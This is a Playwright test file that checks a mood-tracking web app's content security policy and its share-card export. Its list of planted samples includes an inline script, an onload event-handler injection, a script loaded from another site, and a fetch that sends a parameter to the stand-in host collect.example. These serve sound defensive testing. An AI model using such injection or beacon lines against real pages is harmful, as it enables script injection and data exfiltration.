// The page's content security policy at work: what an attacker's markup or text could plant is
// blocked and reported, while the app itself (every other browser test) runs without a report.
import { expect } from '@playwright/test';
import { test } from '../policy_guard';
import { drawOwnFace, finishGuide, openApp } from './app_helpers';

const planted: [string, string, string][] = [
  [
    'an inline script',
    `const s = document.createElement('script'); s.textContent = 'window.planted = 1'; document.body.append(s);`,
    'script-src-elem',
  ],
  [
    'an inline event handler',
    `document.body.insertAdjacentHTML('beforeend', '<img src="/assets/icons/app_icon.svg" onload="window.planted = 1">');`,
    'script-src-attr',
  ],
  [
    'a script from another site',
    `const s = document.createElement('script'); s.src = 'https://scripts.example/x.js'; document.body.append(s);`,
    'script-src-elem',
  ],
  ['a request to another site', `fetch('https://collect.example/?d=1').catch(() => {});`, 'connect-src'],
];

test.describe('the content security policy', () => {
  for (const [what, code, directive] of planted) {
    test(`blocks ${what} planted in the page`, async ({ page, policyViolations }) => {
      await openApp(page);
      await finishGuide(page);
      // Run from outside the page's own scripts, as text or markup that got into the page would be.
      await page.evaluate(code);
      await expect.poll(() => policyViolations.length).toBeGreaterThan(0);
      expect(await page.evaluate(() => (window as { planted?: number }).planted)).toBeUndefined();
      expect(policyViolations.some((v) => v.includes(directive))).toBe(true);
      policyViolations.length = 0;
    });
  }

  test('lets a share card with a drawn face be made', async ({ page }) => {
    await openApp(page);
    await finishGuide(page);
    await page.locator('.main-tab-bar__item[data-tab="record"]').click();
    // A face of one's own, then today's mood of that face.
    await drawOwnFace(page, 'Calm');
    await expect(page.locator('[data-page="emotion_painter"], .emotion-preview')).toHaveCount(0);
    await page.goBack();
    await page.locator('.emotion-day__add').click();
    await page.locator('.emotion-carousel__slide[data-type="10"]').click();
    await page.locator('.emotion-edit__done').click();
    await expect(page.locator('[data-page="emotion_calendar"]')).toBeVisible();
    await page.goBack();

    await page.locator('.daily-record__share').click();
    const share = page.locator('.daily-share');
    // The drawn face is an object URL, which the capture fetches to put into the picture.
    await expect(share.locator('[data-line="emotion"] img[src^="blob:"]')).toBeVisible();
    const downloaded = page.waitForEvent('download');
    await share.locator('.daily-share__share').click();
    expect((await downloaded).suggestedFilename()).toMatch(/\.png$/);
  });
});
